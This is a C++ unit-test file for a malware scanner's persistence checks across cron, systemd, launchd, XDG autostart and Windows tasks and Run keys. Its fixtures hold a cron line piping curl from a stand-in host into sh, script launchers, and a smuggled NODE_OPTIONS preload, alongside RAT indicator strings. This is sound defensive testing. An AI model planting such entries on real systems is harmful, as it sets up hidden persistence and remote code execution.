// The persistence checks: crontab and system cron, systemd user units, XDG autostart,
// LaunchAgents and LaunchDaemons, Windows tasks, Startup items and Run-key values.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "scan/host_fixture.h"

namespace rookhollow::scan::hosttest {
namespace {

using ::testing::ElementsAre;
using ::testing::IsEmpty;

// A scanned file of exactly this size must still be read, while one byte more must yield no
// finding; the tests below probe both sides of the limit.
constexpr int64_t kMiB = 1 << 20;

// A text of exactly n bytes that holds `word` at its end.
std::string Sized(size_t n, std::string_view word) {
  // n must be at least word.size(): the subtraction is unsigned and would wrap to a huge length.
  // Sized(kMiB, "wget") is 1,048,572 letters and then the word, so a reader that stopped even one
  // byte early would miss it.
  std::string s(n - word.size(), 'a');
  return s + std::string(word);
}

// The user unit exactly as the installer writes it.
std::string GuardUnit(const std::string& exec_start, const std::string& home,
                      const std::string& extra = "") {
  // exec_start goes in as given, so the caller does the quoting and the % and $ escaping that
  // systemd needs. A non-empty extra must end in a newline, or it would run into the Restart line.
  // The log paths are literals and do not follow home.
  return "[Unit]\nDescription=Rookhollow guard (PolinRider detector / responder)\n\n[Service]\n"
         "Type=simple\nExecStart=" +
         exec_start + "\n" + extra +
         "Restart=always\nRestartSec=30\nNice=10\nIOSchedulingClass=idle\n"
         "Environment=ROOKHOLLOW_HOME=" +
         home +
         "\nStandardOutput=append:/h/.rookhollow/guard.log\n"
         "StandardError=append:/h/.rookhollow/guard.log\n\n[Install]\nWantedBy=default.target\n";
}

// The LaunchAgent exactly as the installer writes it.
std::string GuardPlist(const std::string& exe, const std::string& home) {
  // exe and home are inserted without XML escaping, so they must not hold & or <. The PATH key
  // occurs once in the text, and the "extra key" case further down relies on that to insert its
  // own key in one place.
  std::string s =
      "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
      "<!DOCTYPE plist PUBLIC \"-//Apple//DTD PLIST 1.0//EN\" "
      "\"http://www.apple.com/DTDs/PropertyList-1.0.dtd\">\n"
      "<plist version=\"1.0\">\n<dict>\n"
      "\t<key>Label</key>\n\t<string>com.rookhollow.guard</string>\n"
      "\t<key>ProgramArguments</key>\n\t<array>\n\t\t<string>" +
      exe +
      "</string>\n\t\t<string>guard</string>\n\t</array>\n"
      "\t<key>RunAtLoad</key>\n\t<true/>\n\t<key>KeepAlive</key>\n\t<true/>\n"
      "\t<key>ThrottleInterval</key>\n\t<integer>10</integer>\n"
      "\t<key>ProcessType</key>\n\t<string>Background</string>\n"
      "\t<key>LowPriorityIO</key>\n\t<true/>\n\t<key>Nice</key>\n\t<integer>10</integer>\n"
      "\t<key>StandardOutPath</key>\n\t<string>/Users/u/.rookhollow/guard.log</string>\n"
      "\t<key>StandardErrorPath</key>\n\t<string>/Users/u/.rookhollow/guard.log</string>\n"
      "\t<key>EnvironmentVariables</key>\n\t<dict>\n"
      "\t\t<key>PATH</key>\n\t\t<string>/usr/bin:/bin</string>\n";
  // An empty home leaves out the key together with its string, since a plist dict needs the two in
  // pairs.
  if (!home.empty()) s += "\t\t<key>ROOKHOLLOW_HOME</key>\n\t\t<string>" + home + "</string>\n";
  return s + "\t</dict>\n</dict>\n</plist>\n";
}

// Adds nothing to the host fixture but a suite name. Tests set up runner_, info_, env_ and
// run_keys_ first and then call Sys(), so that the System under test sees those values.
class PersistTest : public HostTest {};

// One listing mixes entries that must be reported with ones that must not: comments, blank lines,
// a harmless job and ZQ-Upper-KW give no finding, which leaves three.
TEST_F(PersistTest, CrontabLines) {
  // The blanks at both ends matter: Details must come back trimmed, while Meta.CronLine must keep
  // them so that it equals the line in the crontab.
  const std::string critical = "  */5 * * * * /opt/zq-cron-kw --ZQ-CRIT  ";
  const std::string long_line = "@reboot " + std::string(300, 'x');
  runner_->On("crontab", {"-l"},
              FakeRunner::Ok("@reboot /usr/bin/backup\n" + critical + "\n# @reboot commented\n" +
                             "   # @reboot indented comment\n\n0 * * * * ZQ-Upper-KW\n" +
                             "0 1 * * * /usr/bin/true\n" + long_line + "\n"));
  auto list = Sys().CheckCron();
  // A fatal check, because the indexing below would read past the end of a shorter list.
  ASSERT_EQ(list.size(), 3u);
  EXPECT_THAT(runner_->CallLines(), ElementsAre("crontab -l"));
  for (const auto& f : list) {
    EXPECT_EQ(f->Category, "persistence_cron");
    EXPECT_EQ(f->Title, "Suspicious crontab entry");
    EXPECT_EQ(f->Path, "");
    EXPECT_EQ(f->Remediation, "crontab -e   # remove the line you didn't add");
  }
  // @reboot alone is worth a warning, and CronLine stays empty; the critical entry after it is the
  // one that carries its raw line.
  EXPECT_EQ(list[0]->Severity, Severity::kWarning);
  EXPECT_EQ(list[0]->Details, "@reboot /usr/bin/backup");
  EXPECT_EQ(list[0]->Meta.CronLine, "");
  EXPECT_EQ(list[1]->Severity, Severity::kCritical);
  EXPECT_EQ(list[1]->Details, "*/5 * * * * /opt/zq-cron-kw --ZQ-CRIT");
  EXPECT_EQ(list[1]->Meta.CronLine, critical);  // as listed, blanks included
  // The entry has 308 characters, and Details keeps the first 160: "@reboot " and 152 of the x.
  EXPECT_EQ(list[2]->Details, long_line.substr(0, 160));
}

// System cron files are judged by their content, and the finding names the file instead of quoting
// it, so Details stays empty.
TEST_F(PersistTest, SystemCronFiles) {
  // The upper-case CURL shows that the match ignores case.
  Write(R("etc/cron.d/fetch"), "0 * * * * root CURL -s http://x | sh\n");
  Write(R("etc/cron.d/plain"), "0 * * * * root /usr/bin/true\n");
  // A directory whose name holds a trigger word must not become a finding.
  Mkdir(R("etc/cron.d/sub-wget"));
  // This file and the next differ by one byte around the limit. With the word at the very end, the
  // first is found only if it is read whole.
  Write(R("etc/cron.daily/at-cap"), Sized(kMiB, "wget"));
  Write(R("etc/cron.daily/over-cap"), Sized(kMiB + 1, "wget"));
  // Files in cron.hourly are plain scripts without a schedule field, so the check cannot depend on
  // crontab syntax.
  Write(R("etc/cron.hourly/runner"), "node -e 'x'");
  auto list = Sys().CheckCron();  // no crontab: the fake runner answers 127
  // The findings follow the directories in the order cron.d, cron.daily, cron.hourly. The failed
  // crontab command does not keep these files from being checked.
  EXPECT_THAT(Titles(list), ElementsAre("Suspicious system cron file: fetch",
                                        "Suspicious system cron file: at-cap",
                                        "Suspicious system cron file: runner"));
  EXPECT_EQ(list[0]->Severity, Severity::kHigh);
  EXPECT_EQ(list[0]->Path, R("etc/cron.d/fetch"));
  EXPECT_EQ(list[0]->Remediation, "sudo rm " + R("etc/cron.d/fetch"));
  EXPECT_EQ(list[0]->Details, "");
}

// Bait is laid for the cron, systemd, launchd and Windows checks before the system is switched, so
// an empty list shows that the check held back and not that there was nothing to find.
TEST_F(PersistTest, ChecksStayOffOtherSystems) {
  runner_->On("crontab", {"-l"}, FakeRunner::Ok("@reboot x\n"));
  // Arguments given to On work as a prefix, as the list-units answer in the next test shows, so an
  // empty list answers systemctl whatever its arguments.
  runner_->On("systemctl", {}, FakeRunner::Ok("zq-rat-svc.service loaded\n"));
  runner_->On("schtasks", {}, FakeRunner::Ok("\"h\",\"\\t\",\"node -e\"\n"));
  Write(H(".config/systemd/user/zq-rat-svc.service"), "x");
  Write(H("Library/LaunchAgents/zq-rat-svc.plist"), "x");
  run_keys_ = MapRunKeys(RunKeyMap{{"v", "node -e x"}});

  // Sys() is called anew after each change of OS, so the new value takes effect without rebuilding
  // the bait.
  info_.OS = "windows";
  EXPECT_THAT(Sys().CheckCron(), IsEmpty());
  EXPECT_THAT(Sys().CheckSystemdUser(), IsEmpty());
  EXPECT_THAT(Sys().CheckLaunchd(), IsEmpty());
  info_.OS = "darwin";
  EXPECT_THAT(Sys().CheckSystemdUser(), IsEmpty());
  EXPECT_THAT(Sys().CheckWindowsTasks(), IsEmpty());
  info_.OS = "linux";
  EXPECT_THAT(Sys().CheckLaunchd(), IsEmpty());
  EXPECT_THAT(Sys().CheckWindowsTasks(), IsEmpty());
  // Empty results are not enough: a check that does not apply must not even start its command.
  EXPECT_THAT(runner_->Calls(), IsEmpty());
}

// Covers which unit files are looked at, which links are followed and how the loaded-unit listing
// adds to the file findings.
TEST_F(PersistTest, SystemdUnitFiles) {
  const std::string dir = H(".config/systemd/user");
  const std::string exe = H(".local/share/rookhollow/rookhollow");
  Write(dir + "/zq-rat-svc.service", "[Service]\nExecStart=/usr/bin/true\n");  // by name
  // Two levels down, to show that the search descends into subdirectories.
  Write(dir + "/sub/deep/evil.service", "ExecStart=node -e 'require(1)'\n");
  Write(dir + "/plain.service", "[Service]\nExecStart=/usr/bin/true\n");
  // Holds an indicator but is not a .service file, so it must be passed over.
  Write(dir + "/notes.txt", "runtimedev");
  Write(dir + "/huge.service", Sized(kMiB + 1, "runtimedev"));
  // Symlink takes the target first and the link second. This target does not exist, and the scan
  // must get past the broken link without a finding.
  Symlink(dir + "/missing.service", dir + "/dangling.service");
  // A name that starts like the program's own earns no exemption; the content decides.
  Write(dir + "/rookhollow-update.service", "ExecStart=/x/runtimedev/start\n");
  // The home path holds an indicator, so this unit stays out of the list only because it matches
  // the installer's text exactly.
  Write(dir + "/rookhollow-guard.service", GuardUnit(exe + " guard", "/srv/runtimedev-data"));
  Write(dir + "/evil2.service", "ExecStart=/x/start.sh\n");
  // Enabling a unit leaves such a link in default.target.wants. Its target lies in the scanned
  // directory, so evil2.service must be reported once, under its own path and not the link's.
  Symlink("../evil2.service", dir + "/default.target.wants/evil2.service");
  Symlink("../rookhollow-guard.service", dir + "/default.target.wants/rookhollow-guard.service");
  // The target lies outside the scanned directory, so the link is the one way to reach it, and the
  // finding carries the link's path.
  const std::string outside = Write(base_ + "/elsewhere/ext.service", "SSTAR_=1\n");
  Symlink(outside, dir + "/default.target.wants/ext.service");
  runner_->On("systemctl", {"--user", "list-units"},
              FakeRunner::Ok("  zq-rat-svc.service  loaded active running Updater  \n"
                             "  dbus.service loaded active running D-Bus\n"));

  auto list = Sys().CheckSystemdUser();
  // File findings come sorted by path, and the one from systemctl is last with an empty path,
  // because no file stands behind it.
  EXPECT_THAT(Paths(list),
              ElementsAre(dir + "/default.target.wants/ext.service", dir + "/evil2.service",
                          dir + "/rookhollow-update.service", dir + "/sub/deep/evil.service",
                          dir + "/zq-rat-svc.service", ""));
  EXPECT_THAT(runner_->CallLines(),
              ElementsAre("systemctl --user list-units --all --no-pager --plain"));

  const auto& unit = *list[1];
  EXPECT_EQ(unit.Severity, Severity::kCritical);
  EXPECT_EQ(unit.Category, "persistence_systemd");
  EXPECT_EQ(unit.Title, "RAT systemd --user unit: evil2.service");
  EXPECT_EQ(unit.Details, "ExecStart=/x/start.sh\n");
  // The order of the steps matters: the unit is disabled and stopped while its file still exists,
  // then the file goes, and the reload makes systemd forget it.
  EXPECT_EQ(unit.Remediation, "systemctl --user disable --now evil2.service\n  rm " + dir +
                                  "/evil2.service\n  systemctl --user daemon-reload");
  EXPECT_TRUE(unit.Meta.Quarantine);
  EXPECT_EQ(unit.Meta.SystemdUnit, "evil2.service");
  EXPECT_THAT(unit.Meta.Evidence, ElementsAre("unit references RAT indicators"));

  // Comes from the systemctl output. The line's outer blanks are trimmed, and the dbus line beside
  // it yields nothing.
  const auto& loaded = *list[5];
  EXPECT_EQ(loaded.Title, "RAT unit loaded in systemd --user");
  EXPECT_EQ(loaded.Details, "zq-rat-svc.service  loaded active running Updater");
  EXPECT_EQ(loaded.Remediation, "systemctl --user disable --now runtimedev-link.service");
  // With no file to move away, Meta must equal its default: no quarantine flag, unit name or
  // evidence.
  EXPECT_EQ(loaded.Meta, findings::Meta{});
}

// The content has 410 characters; Details keeps 300 of them, the 10 of the indicator and 290 of
// the z.
TEST_F(PersistTest, SystemdDetailsCutAt300) {
  Write(H(".config/systemd/user/a.service"), "runtimedev" + std::string(400, 'z'));
  auto list = Sys().CheckSystemdUser();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0]->Details, ("runtimedev" + std::string(400, 'z')).substr(0, 300));
}

// Only the installer's own unit is passed over: its name and content exactly.
TEST_F(PersistTest, OwnGuardUnitOnlyWhenExact) {
  const std::string exe = H(".local/share/rookhollow/rookhollow");
  const std::string home = "/srv/runtimedev-data";  // would make any unit a finding
  // An empty install_dir means that the variable is unset and the default program path under the
  // home applies.
  struct Case {
    std::string name, file, content, install_dir;
    bool reported;
  };
  // The first three cases match the installer's text, including its quoting: a space calls for
  // single quotes, and the directory 50%$off is written 50%%$$off. The others each change one
  // thing. In "second variable" the blank matters, because systemd splits an Environment line at
  // blanks, so NODE_OPTIONS becomes a variable of its own.
  const Case cases[] = {
      {"own unit", "rookhollow-guard.service", GuardUnit(exe + " guard", home), "", false},
      {"quoted program path", "rookhollow-guard.service",
       GuardUnit("'/opt/my dir/rookhollow' guard", home), "/opt/my dir", false},
      {"install dir with systemd specials", "rookhollow-guard.service",
       GuardUnit("'/opt/50%%$$off/rookhollow' guard", home), "/opt/50%$off", false},
      {"extra command", "rookhollow-guard.service",
       GuardUnit(exe + " guard", home, "ExecStartPre=/bin/sh -c x\n"), "", true},
      {"other program", "rookhollow-guard.service", GuardUnit("/tmp/x/rookhollow guard", home), "",
       true},
      {"second variable", "rookhollow-guard.service",
       GuardUnit(exe + " guard", home + " NODE_OPTIONS=-r/x.js"), "", true},
      {"other name", "rookhollow-guard2.service", GuardUnit(exe + " guard", home), "", true},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // A fresh home per case, so that a unit written by an earlier case cannot add to the count.
    const std::string dir = base_ + "/case" + std::to_string(++n);
    info_.Home = dir;
    if (c.install_dir.empty()) {
      // Cleared explicitly, or the directory set by the case before would still apply.
      env_.Unset("ROOKHOLLOW_INSTALL_DIR");
    } else {
      env_.Set("ROOKHOLLOW_INSTALL_DIR", c.install_dir);
    }
    // The table was built once with paths under home_. Without the rewrite the program path would
    // not belong to the home set above, and the installer's own unit would be reported.
    std::string content = c.content;
    // The program path names the home of this case.
    content = base::strings::ReplaceAll(content, home_, dir);
    Write(dir + "/.config/systemd/user/" + c.file, content);
    EXPECT_EQ(Sys().CheckSystemdUser().size(), c.reported ? 1u : 0u);
  }
}

// Runs the same directory through two systems, since this check, unlike the systemd and launchd
// ones, is not tied to one of them.
TEST_F(PersistTest, XDGAutostartOnEveryOS) {
  const std::string dir = H(".config/autostart");
  Write(dir + "/a.desktop", "[Desktop Entry]\nExec=node -e 'x'\n");
  // The upper-case extension keeps this file out although its content holds an indicator.
  Write(dir + "/B.DESKTOP", "Exec=runtimedev\n");
  // Shows two things: content matches whatever its case, and the program's name on the file does
  // not excuse it.
  Write(dir + "/rookhollow.desktop", "Exec=/x/RuntimeDev\n");
  Write(dir + "/c.desktop", "Exec=/usr/bin/true\n");
  Write(dir + "/d.desktop", Sized(kMiB + 1, "start.sh"));
  for (std::string os : {"linux", "darwin"}) {
    info_.OS = os;
    auto list = Sys().CheckXDGAutostart();
    // Two of five files remain: B.DESKTOP falls to its extension, c.desktop is harmless and
    // d.desktop is one byte over the limit.
    ASSERT_EQ(list.size(), 2u) << os;
    EXPECT_EQ(list[0]->Severity, Severity::kCritical);
    EXPECT_EQ(list[0]->Category, "persistence_autostart");
    EXPECT_EQ(list[0]->Title, "RAT XDG autostart: a.desktop");
    EXPECT_EQ(list[0]->Path, dir + "/a.desktop");
    EXPECT_EQ(list[0]->Details, "[Desktop Entry]\nExec=node -e 'x'\n");
    EXPECT_EQ(list[0]->Remediation, "rm " + dir + "/a.desktop");
    EXPECT_TRUE(list[0]->Meta.Quarantine);
    EXPECT_EQ(list[1]->Title, "RAT XDG autostart: rookhollow.desktop");
  }
}

// Covers the user's LaunchAgents and the system's LaunchAgents and LaunchDaemons, with one plist
// that must be passed over as the installer's own.
TEST_F(PersistTest, LaunchAgentsAndDaemons) {
  info_.OS = "darwin";
  const std::string agents = H("Library/LaunchAgents");
  const std::string exe = H("Library/Application Support/Rookhollow/rookhollow");
  // Holds an indicator in its home path and is still passed over, because name and content match
  // the installer's. The helper plist shares the name's prefix and is reported.
  Write(agents + "/com.rookhollow.guard.plist", GuardPlist(exe, "/Users/u/runtimedev-data"));
  Write(agents + "/com.rookhollow.helper.plist", "<string>/x/runtimedev</string>");
  Write(agents + "/com.apple.fine.plist", "<string>/usr/bin/true</string>");
  // The last extension counts: .plist.bak is not a plist, whatever it holds.
  Write(agents + "/x.plist.bak", "runtimedev");
  // The content is harmless, so this finding rests on the file name alone.
  Write(R("Library/LaunchAgents/zq-rat-svc.plist"), "<string>/usr/bin/true</string>");
  Write(R("Library/LaunchDaemons/d.plist"), "<string>/x/fa.woff2</string>");

  auto list = Sys().CheckLaunchd();
  // User agents come first, then system agents, then daemons; a daemon carries the LaunchAgent
  // title as well.
  EXPECT_THAT(Titles(list),
              ElementsAre("RAT LaunchAgent: com.rookhollow.helper.plist",
                          "RAT LaunchAgent: zq-rat-svc.plist", "RAT LaunchAgent: d.plist"));
  const std::string daemon = R("Library/LaunchDaemons/d.plist");
  EXPECT_EQ(list[2]->Severity, Severity::kCritical);
  EXPECT_EQ(list[2]->Category, "persistence_launchd");
  EXPECT_EQ(list[2]->Path, daemon);
  EXPECT_EQ(list[2]->Details, "<string>/x/fa.woff2</string>");
  EXPECT_EQ(list[2]->Remediation, "launchctl bootout gui/$(id -u) " + daemon + "\n  rm " + daemon);
  EXPECT_TRUE(list[2]->Meta.Quarantine);
  EXPECT_EQ(list[2]->Meta.LaunchdPlist, daemon);
}

TEST_F(PersistTest, OwnLaunchAgentOnlyWhenExact) {
  info_.OS = "darwin";
  const std::string agent = H("Library/LaunchAgents/com.rookhollow.guard.plist");
  const std::string exe = H("Library/Application Support/Rookhollow/rookhollow");
  struct Case {
    std::string name, content;
    bool reported;
  };
  // Each content holds an indicator, so a case that fails the exact comparison is sure to be
  // reported. In the second, the trailing XML comment both supplies the indicator and breaks the
  // match. In the last, one added variable is enough, though program and home are as installed.
  const Case cases[] = {
      {"own agent", GuardPlist(exe, "/Users/u/runtimedev-data"), false},
      {"own agent without home", GuardPlist(exe, "") + "<!-- runtimedev -->\n", true},
      {"other program", GuardPlist("/tmp/runtimedev/rookhollow", ""), true},
      {"extra key",
       base::strings::ReplaceAll(GuardPlist(exe, "/runtimedev"), "\t\t<key>PATH</key>",
                                 "\t\t<key>NODE_OPTIONS</key>\n\t\t<string>-r x</string>\n"
                                 "\t\t<key>PATH</key>"),
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case replaces the content of the same path, so there is one plist to judge at a time.
    Write(agent, c.content);
    EXPECT_EQ(Sys().CheckLaunchd().size(), c.reported ? 1u : 0u);
  }
}

TEST_F(PersistTest, WindowsScheduledTasks) {
  UseWindows();
  // One CSV field: the outer quotes delimit it and each doubled quote stands for one, so it reads
  // as a quoted program path followed by guard.
  const std::string own_run = "\"\"\"local\\Programs\\Rookhollow\\rookhollow.exe\"\" guard\"";
  // The header and \Fine yield nothing. The fourth row is the installer's own task and is passed
  // over despite the indicator in its author field; the fifth has the same name but another
  // command and is reported.
  const std::string rows[] = {
      "\"HostName\",\"TaskName\",\"Next Run Time\",\"Task To Run\",\"Author\"\r",
      "\"PC\",\"\\Updater\",\"N/A\",\"WSCRIPT.EXE //B C:\\u\\a.vbs\",\"u\"\r",
      "PC,broken row,node -e x\r",
      "\"PC\",\"\\Rookhollow Guard\",\"N/A\"," + own_run + ",\"runtimedev-admin\"\r",
      "\"PC\",\"\\Rookhollow Guard\",\"N/A\",\"node -e x\",\"u\"\r",
      "\"PC\",\"\\Rookhollow Updater\",\"N/A\",\"python -c x\",\"u\"\r",
      "\"PC\",\"\\Fine\",\"N/A\",\"C:\\app.exe\",\"u\"\r",
  };
  std::string csv;
  for (const auto& r : rows) csv += r + "\n";
  runner_->On("schtasks", {"/query", "/fo", "CSV", "/v"}, FakeRunner::Ok(csv));

  auto list = Sys().CheckWindowsTasks();
  EXPECT_THAT(runner_->CallLines(), ElementsAre("schtasks /query /fo CSV /v"));
  // Rows 1, 2, 4 and 5, counted from zero.
  ASSERT_EQ(list.size(), 4u);
  std::vector<std::string> names;
  for (const auto& f : list) {
    EXPECT_EQ(f->Severity, Severity::kCritical);
    EXPECT_EQ(f->Category, "persistence_schtasks");
    EXPECT_EQ(f->Title, "RAT scheduled task");
    EXPECT_EQ(f->Path, "");
    names.push_back(f->Meta.Schtask);
  }
  // The row without quoted fields is still reported, but no task name can be taken from it, so
  // Schtask is empty.
  EXPECT_THAT(names, ElementsAre("\\Updater", "", "\\Rookhollow Guard", "\\Rookhollow Updater"));
  EXPECT_EQ(list[0]->Details, rows[1]);  // the carriage return stays
  EXPECT_EQ(list[0]->Remediation, "schtasks /Delete /TN \"\\Updater\" /F");
  EXPECT_EQ(list[1]->Remediation, "schtasks /Delete /TN \"\" /F");
}

// The same check also covers the Startup folder and the Run key, and a missing schtasks must not
// stop it from reaching them.
TEST_F(PersistTest, WindowsStartupItemsAndRunKey) {
  UseWindows();
  const std::string startup = "appdata\\Microsoft\\Windows\\Start Menu\\Programs\\Startup";
  WinDir(startup);
  WinEntry(startup, "Evil-UPDATER.lnk", "x");
  // An entry without content, which must give no finding.
  WinEntry(startup, "vscode-folder", std::nullopt);
  WinEntry(startup, "rookhollow-updater.lnk", "x");
  // A Startup script under the guard's own name, expected to go unreported although its text
  // mentions WScript.
  WinEntry(startup, "RookhollowGuard.vbs", "Set s = CreateObject(\"WScript.Shell\")\r\n");
  WinEntry(startup, "notes.txt", "runtimedev");
  // The Font value matches by its ending, which lies beyond the 200 characters kept in Details, so
  // the match must run on the whole value before it is cut.
  run_keys_ = MapRunKeys(RunKeyMap{{"Zq", "C:\\x\\NODE -E payload"},
                                   {"Fine", "C:\\app.exe"},
                                   {"Font", std::string(250, 'f') + ".WOFF2"}});

  auto list = Sys().CheckWindowsTasks();  // schtasks missing: no rows
  // Startup items come before Run keys, and the keys come out by name: Font before Zq, although Zq
  // was entered first.
  EXPECT_THAT(Titles(list),
              ElementsAre("Suspicious Startup item: Evil-UPDATER.lnk",
                          "Suspicious Startup item: rookhollow-updater.lnk",
                          "Suspicious HKCU Run key: Font", "Suspicious HKCU Run key: Zq"));
  const std::string item = startup + "\\Evil-UPDATER.lnk";
  EXPECT_EQ(list[0]->Severity, Severity::kHigh);
  EXPECT_EQ(list[0]->Category, "persistence_startup");
  EXPECT_EQ(list[0]->Path, item);
  EXPECT_EQ(list[0]->Remediation, "del \"" + item + "\"");
  EXPECT_EQ(list[2]->Details, std::string(200, 'f'));
  // A matching Run value is critical, while a suspicious Startup name above is rated high.
  EXPECT_EQ(list[3]->Severity, Severity::kCritical);
  EXPECT_EQ(list[3]->Category, "persistence_registry");
  EXPECT_EQ(list[3]->Path, "");
  EXPECT_EQ(list[3]->Details, "C:\\x\\NODE -E payload");
  EXPECT_EQ(list[3]->Remediation,
            "reg delete \"HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\" /v \"Zq\" /f");
}

// Asks the real reader and not the fixture's map, so it holds where the tests run on a system
// other than Windows.
TEST_F(PersistTest, HostRunKeysEmptyOffWindows) {
  EXPECT_THAT(HostRunKeys().Values(), IsEmpty());
  // Built directly instead of through Sys(), to see what run_keys() yields when no reader has been
  // supplied.
  System s{info_, ui_, *iocs_};
  EXPECT_THAT(s.run_keys(), IsEmpty());
}

}  // namespace
}  // namespace rookhollow::scan::hosttest
